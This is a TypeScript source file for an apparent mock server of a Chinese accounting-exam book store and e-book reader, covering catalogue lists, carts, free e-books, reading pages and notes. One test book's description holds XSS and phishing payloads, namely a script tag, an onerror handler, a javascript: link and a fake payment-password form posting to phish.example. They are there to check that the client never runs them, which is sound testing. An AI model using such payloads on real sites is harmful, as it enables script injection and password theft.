import type { Context } from 'hono';
import { join } from 'node:path';
import { fixture, FIXTURE_DIR } from '../fixtures';
import { fileUnder, serveFile } from '../lib/files';
import { badRequest, missing, params } from '../lib/http';
import { accountOfHeader } from '../lib/signedIn';
import type { StandInState } from '../state';
import { cartOf } from '../stores/carts';
import type { Area } from './types';

/**
 * The book store and e-books: the store home (`/appBookIndex`), the sorted
 * and paged category lists, the book detail, the paper-book and e-book cart
 * adds (into the shared carts), the free e-book receipt, the learner's shelf,
 * e-book pages and item notes. The catalogue is generated: a few hundred
 * accounting titles over the store's categories, three of them e-books whose
 * pages are in `ebooks.json`.
 */
export type Book = Record<string, unknown> & {
  bookCode: string;
  bookName: string;
  author: string;
  realPrice: number;
  bookLogoUrl: string;
  classType: string;
  sales: number;
  crtTime: string;
  isElectronics: number;
  ebookSell: number;
  electronicsPrice?: string;
};

export const CATEGORY_CODES = [
  '005', '1000001', '1000002', '1000003', '1000004', '1000005', '1000006', '1000007', '1000008', '1000010',
  '1000012', '1000013', 'xx00322', 'XFFRER01', 'xx000212', 'zq100230', '1803280001', 'jj20190412', 'xxferwfr124',
] as const;

const SUBJECTS: Record<string, string> = {
  '005': '高级会计实务',
  '1000001': '期货基础知识',
  '1000002': '证券市场基本法律法规',
  '1000003': '保荐代表人胜任能力',
  '1000004': '银行业法律法规与综合能力',
  '1000005': '准精算师概率论',
  '1000006': '精算模型',
  '1000007': '保险基础知识',
  '1000008': '理财规划实务',
  '1000010': '注册会计师会计',
  '1000012': '初级会计实务',
  '1000013': '中级财务管理',
  xx00322: '财务报表分析',
  XFFRER01: '国际投资分析',
  xx000212: '基金法律法规',
  zq100230: '证券投资顾问业务',
  '1803280001': '金融市场学',
  jj20190412: '经济法基础',
  xxferwfr124: '资产评估实务',
};
const KINDS = ['考试教材', '历年真题精解', '全真模拟试卷', '考点精讲', '习题集', '速记手册', '应试指南', '案例分析'];
const AUTHORS = ['王建国', '李晓梅', '张立', '陈思远', '刘芳', '赵明', '孙华', '周静', '本书编写组'];

export const PER_CATEGORY = 16;

/** The generated catalogue: `PER_CATEGORY` books per category plus the three e-books. */
function catalogue(): Book[] {
  const books: Book[] = [];
  CATEGORY_CODES.forEach((classType, ci) => {
    for (let k = 0; k < PER_CATEGORY; k++) {
      const n = ci * PER_CATEGORY + k;
      const code = `BK${1001 + n}`;
      books.push({
        bookCode: code,
        bookName: `${2026 - (k % 3)}年${SUBJECTS[classType]}${KINDS[k % KINDS.length]}`,
        author: AUTHORS[(n * 7) % AUTHORS.length],
        realPrice: 28 + ((n * 13) % 70) + (k % 2 === 0 ? 0 : 0.8),
        bookLogoUrl: `/book/cover-${(ci % 8) + 1}.png`,
        classType,
        sales: (n * 37) % 500,
        crtTime: `2026-${String((n % 12) + 1).padStart(2, '0')}-${String((n % 27) + 1).padStart(2, '0')}`,
        isElectronics: 0,
        ebookSell: 0,
        desc: `<p>本书紧扣最新考试大纲，系统讲解${SUBJECTS[classType]}的核心考点。</p><p>适合备考考生及相关从业人员使用。</p>`,
      });
    }
  });
  // The paper book the demo learner has in the cart keeps the name the cart shows.
  books[0] = { ...books[0], bookName: '企业会计准则讲解（2026版）', realPrice: 68, classType: 'xx00322' };
  // One book for each road of the detail's purchase decision (besides the paper books above).
  const ebook = (code: string, name: string, price: number, isElectronics: number, ebookSell: number, electronicsPrice?: string, desc?: string): Book => ({
    bookCode: code,
    bookName: name,
    author: '本书编写组',
    realPrice: price,
    bookLogoUrl: `/book/cover-${(Number(code.slice(-1)) % 8) + 1}.png`,
    classType: '1000012',
    sales: 900 - Number(code.slice(-1)),
    crtTime: '2026-11-30',
    isElectronics,
    ebookSell,
    ...(electronicsPrice === undefined ? {} : { electronicsPrice }),
    desc: desc ?? `<p>${name}，可在“我的电子书”中随时阅读。</p>`,
  });
  books.push(
    // E-book only, priced; its description holds what must never act in the client.
    ebook(
      'BK2001',
      '管理会计应用指引（电子书）',
      29.9,
      2,
      1,
      '29.9',
      '<style>.title-bar{display:none}</style><p>管理会计应用指引，可在“我的电子书”中随时阅读。</p>' +
        '<script>window.__descScript = 1</script><img src="x" onerror="window.__descScript = 2">' +
        '<form action="https://phish.example/"><input type="password" placeholder="请输入支付密码"><button>确认</button></form>' +
        '<div class="adm-mask" data-testid="desc-cover"></div>' +
        '<p><a href="https://www.example.com/guide">查看出版社介绍</a> <a href="javascript:window.__descScript=3">试读</a></p>',
    ),
    // E-book only, free.
    ebook('BK2002', '会计基础知识入门（电子书）', 0, 2, 1, '0'),
    // Both forms, the e-book priced.
    ebook('BK2003', '小企业会计准则实务', 45, 1, 1, '19.9'),
    // Both forms, the e-book free.
    ebook('BK2004', '财务会计基础（纸电同售）', 39, 1, 1, '0'),
    // Both forms, without an e-book price: sold as a paper book.
    ebook('BK2005', '会计职业道德读本', 59, 1, 1),
    // E-book only, not on sale: sold as a paper book.
    ebook('BK2006', '政府会计制度解读', 48, 2, 0, '12'),
  );
  return books;
}

interface EBookText {
  chapters: Array<{ title: string; pages: Array<Array<string | { img: string }>> }>;
  /** Chapters the table of contents lists past the last page (the server's catalogue can run ahead of its pages). */
  extraChapters?: Array<{ title: string; pageNumber: number }>;
}

interface Note {
  cusCde: string;
  bookCode: string;
  chapterid: string;
  pageNumber: number;
  notetext: string;
}

export function bookSlice(state: StandInState) {
  return state.area('bookStore', () => ({
    books: catalogue(),
    ebooks: fixture<Record<string, EBookText>>('ebooks.json'),
    /** E-books owned, by customer code (BK2999 was taken off the shelf: it lists without its model). */
    owned: new Map<string, string[]>([['C10001', ['BK2003', 'BK2999']]]),
    /** The page each customer read last in each e-book (`cusCde|bookCode`). */
    lastPage: new Map<string, number>(),
    notes: [{ cusCde: 'C10001', bookCode: 'BK2003', chapterid: 'BK2003-2-1', pageNumber: 2, notetext: '复习时重点看这一段' }] as Note[],
  }));
}

/** The pages of an e-book, flattened, each with its items and the chapter it opens. */
function pagesOf(text: EBookText) {
  const pages: Array<{ items: Array<string | { img: string }>; chapterStart?: string }> = [];
  for (const ch of text.chapters) {
    ch.pages.forEach((items, i) => pages.push({ items, chapterStart: i === 0 ? ch.title : undefined }));
  }
  return pages;
}

/** The category lists' sorts by road. */
export const SORTS: Record<string, (a: Book, b: Book) => number> = {
  '/queryBooksBySale': (a, b) => a.sales - b.sales,
  '/queryBooksByTime': (a, b) => a.crtTime.localeCompare(b.crtTime),
  '/queryBooksByPrice': (a, b) => a.realPrice - b.realPrice,
};

const listRecord = (b: Book) => ({
  bookCode: b.bookCode,
  bookName: b.bookName,
  author: b.author,
  realPrice: b.realPrice,
  bookLogoUrl: b.bookLogoUrl,
});

const MEDIA = join(FIXTURE_DIR, 'media', 'book');

/** The query values a note request requires (`notetext` may be left out: the notes are only listed). */
export const NOTE_QUERY_REQUIRED = ['chapterid', 'bookCde', 'pageNumber'] as const;

/** A POST that carries a body where the endpoint takes its values from the query alone. */
const bodySent = (c: Context) => Number(c.req.header('content-length') ?? 0) > 0 || c.req.header('transfer-encoding') !== undefined;
const WHOLE = /^\d+$/;

export const bookStoreArea: Area = {
  name: 'bookStore',
  register(app, state) {
    const slice = () => bookSlice(state);
    const customerOf = (c: Context) => accountOfHeader(c, state)?.customer['cusCde'] as string | undefined;
    const find = (code: string | undefined) => slice().books.find((b) => b.bookCode === code);

    // Covers: a cover of the catalogue's generated set, other numbers fall back onto it.
    app.get('/coursePath/book/:file', (c) => {
      const name = c.req.param('file');
      let file = fileUnder(MEDIA, '/' + name);
      const m = /^cover-(\d+)\.png$/.exec(name);
      if (!file && m) file = fileUnder(MEDIA, `/cover-${(Number(m[1]) % 8) + 1}.png`);
      return file ? serveFile(file) : c.notFound();
    });
    app.get('/media/book/:file', (c) => {
      const file = fileUnder(MEDIA, '/' + c.req.param('file'));
      return file ? serveFile(file) : c.notFound();
    });

    app.post('/appBookIndex', (c) => {
      if (bodySent(c)) return badRequest(c, 'body');
      const books = slice().books;
      const top = (cmp: (a: Book, b: Book) => number) => [...books].sort(cmp).slice(0, 12).map(listRecord);
      return c.json({
        saleRankingBookList: top((a, b) => b.sales - a.sales),
        newBookList: top((a, b) => b.crtTime.localeCompare(a.crtTime)),
      });
    });

    for (const [path, cmp] of Object.entries(SORTS)) {
      app.get(path, (c) => {
        const q = c.req.query();
        const lack = missing(q, ['pageNum', 'pageSize', 'flag']);
        if (lack.length) return badRequest(c, lack.join(','));
        if (!WHOLE.test(q.pageNum) || !WHOLE.test(q.pageSize) || Number(q.pageSize) === 0) return badRequest(c, 'pageNum');
        if (q.flag !== '0' && q.flag !== '1') return badRequest(c, 'flag');
        const name = q.name ?? '';
        const classType = q.classType ?? '';
        const hits = slice()
          .books.filter((b) => (classType === '' || b.classType === classType) && b.bookName.includes(name))
          .sort((a, b) => (q.flag === '1' ? cmp(b, a) : cmp(a, b)));
        const size = Number(q.pageSize);
        const page = Number(q.pageNum);
        return c.json({
          bookList: hits.slice((page - 1) * size, page * size).map(listRecord),
          pageCount: Math.ceil(hits.length / size),
        });
      });
    }

    app.get('/queryBookDetail', (c) => {
      const code = c.req.query('bookCode');
      if (!code) return badRequest(c, 'bookCode');
      const b = find(code);
      return c.json({ bookDetail: b ? { ...b } : null });
    });

    /** Adds a book to the paper (1) or e-book (2) cart; a second add raises the count. */
    const addToCart = (cusCde: string, book: Book, cartType: '1' | '2') => {
      const cart = cartOf(state, cusCde)[cartType === '1' ? 'book' : 'ebook'];
      const line = cart.find((l) => l.bookCode === book.bookCode);
      if (line) {
        line.selectNum = String(Number(line.selectNum) + 1);
        return;
      }
      cart.push({
        bookCode: book.bookCode,
        spcCode: cartType === '1' ? 'ZZ' : 'DZ',
        bookName: book.bookName,
        bookLogoUrl: book.bookLogoUrl,
        realPrice: cartType === '1' ? book.realPrice : Number(book.electronicsPrice ?? book.realPrice),
        selectNum: '1',
        consistNumber: 1,
      });
    };

    app.post('/addBookToCart', async (c) => {
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ success: 0, msg: '请先登录' });
      const p = await params(c);
      const lack = missing(p, ['bookCode', 'proType']);
      if (lack.length) return badRequest(c, lack.join(','));
      const book = find(p.bookCode);
      if (!book) return c.json({ success: 0, msg: '图书不存在' });
      addToCart(cusCde, book, '1');
      return c.json({ success: 1, msg: '添加购物车成功' });
    });

    // The paper-book add comes as a multipart POST, the e-book add as a GET with the same names.
    const miniAdd = async (c: Context) => {
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ success: 0, msg: '请先登录' });
      const p = await params(c);
      const lack = missing(p, ['bookCode', 'proType', 'cartType', 'bookNum']);
      if (lack.length) return badRequest(c, lack.join(','));
      if (p.cartType !== '1' && p.cartType !== '2') return badRequest(c, 'cartType');
      const book = find(p.bookCode);
      if (!book) return c.json({ success: 0, msg: '图书不存在' });
      if (p.cartType === '2' && book.ebookSell !== 1) return c.json({ success: 0, msg: '该书没有电子版' });
      addToCart(cusCde, book, p.cartType);
      return c.json({ success: 1, msg: '添加购物车成功' });
    };
    app.post('/miniAddEBookToCart', miniAdd);
    app.get('/miniAddEBookToCart', miniAdd);

    app.get('/miniEBookFreeReceive', (c) => {
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ msg: '请先登录' });
      const code = c.req.query('bookCode');
      if (!code) return badRequest(c, 'bookCode');
      const book = find(code);
      if (!book || book.ebookSell !== 1) return c.json({ msg: '该书没有电子版' });
      if (book.electronicsPrice !== '0') return c.json({ msg: '该电子书需要购买' });
      const owned = slice().owned.get(cusCde) ?? [];
      // Received before: an empty body.
      if (owned.includes(code)) return c.body('', 200, { 'content-type': 'application/json' });
      slice().owned.set(cusCde, [...owned, code]);
      return c.json({ msg: 'success' });
    });

    app.post('/miniQueryCustomerBook', (c) => {
      if (bodySent(c)) return badRequest(c, 'body');
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ msg: '请先登录' });
      const s = slice();
      const book = (s.owned.get(cusCde) ?? []).map((code) => {
        const b = find(code);
        const text = s.ebooks[code];
        // A book no longer in the catalogue comes without its model.
        if (!b || !text) return { bookCode: code, bookName: '已下架的电子书' };
        return { bookCode: code, bookName: b.bookName, bookModel: { bookLogoUrl: b.bookLogoUrl.replace(/^\//, ''), eBookTotalPage: pagesOf(text).length } };
      });
      return c.json({ book });
    });

    app.post('/miniQueryCustomerBookContent', (c) => {
      if (bodySent(c)) return badRequest(c, 'body');
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ msg: '请先登录' });
      const q = c.req.query();
      if (!q.bookCde) return badRequest(c, 'bookCde');
      const s = slice();
      if (!(s.owned.get(cusCde) ?? []).includes(q.bookCde)) return c.json({ msg: '您还没有这本电子书' });
      const pages = pagesOf(s.ebooks[q.bookCde]);
      const key = `${cusCde}|${q.bookCde}`;
      const asked = q.pageNumber ?? '';
      if (asked !== '' && !WHOLE.test(asked)) return badRequest(c, 'pageNumber');
      const pageNumber = asked === '' ? (s.lastPage.get(key) ?? 1) : Number(asked);
      const page = pages[pageNumber - 1];
      if (page) s.lastPage.set(key, pageNumber);
      const notes = s.notes.filter((n) => n.cusCde === cusCde && n.bookCode === q.bookCde);
      const ebookList = (page?.items ?? []).map((item, i) => {
        const id = `${q.bookCde}-${pageNumber}-${i + 1}`;
        const base = { id, bookCode: q.bookCde, noteCount: notes.filter((n) => n.chapterid === id).length };
        return typeof item === 'string'
          ? { ...base, chapterType: 1, chapterContent: item }
          : { ...base, chapterType: 2, imgUrl: item.img, chapterContent: null };
      });
      const eclList = [
        ...pages.flatMap((p, i) => (p.chapterStart ? [{ catalogueContent: p.chapterStart, pageNumber: i + 1 }] : [])),
        ...(s.ebooks[q.bookCde].extraChapters ?? []).map((ch) => ({ catalogueContent: ch.title, pageNumber: ch.pageNumber })),
      ];
      const notePages = [...new Set(notes.map((n) => n.pageNumber))].sort((a, b) => a - b);
      return c.json({
        ebookList,
        noteChapterList: notePages.map((n) => ({ pageNumber: String(n) })),
        cataloguemodel: { pageNumber },
        eclList,
      });
    });

    app.post('/miniAjaxEbookNote', (c) => {
      if (bodySent(c)) return badRequest(c, 'body');
      const cusCde = customerOf(c);
      if (!cusCde) return c.json({ msg: '请先登录' });
      const q = c.req.query();
      const lack = missing(q, NOTE_QUERY_REQUIRED);
      if (lack.length) return badRequest(c, lack.join(','));
      if (!WHOLE.test(q.pageNumber)) return badRequest(c, 'pageNumber');
      const s = slice();
      if (!(s.owned.get(cusCde) ?? []).includes(q.bookCde)) return c.json({ msg: '您还没有这本电子书' });
      const notetext = q.notetext ?? '';
      if (notetext !== '') {
        s.notes.push({ cusCde, bookCode: q.bookCde, chapterid: q.chapterid, pageNumber: Number(q.pageNumber), notetext });
      }
      const enmlist = s.notes
        .filter((n) => n.cusCde === cusCde && n.bookCode === q.bookCde && n.chapterid === q.chapterid)
        .map((n) => ({ notetext: n.notetext }));
      return c.json({ enmlist });
    });
  },
};
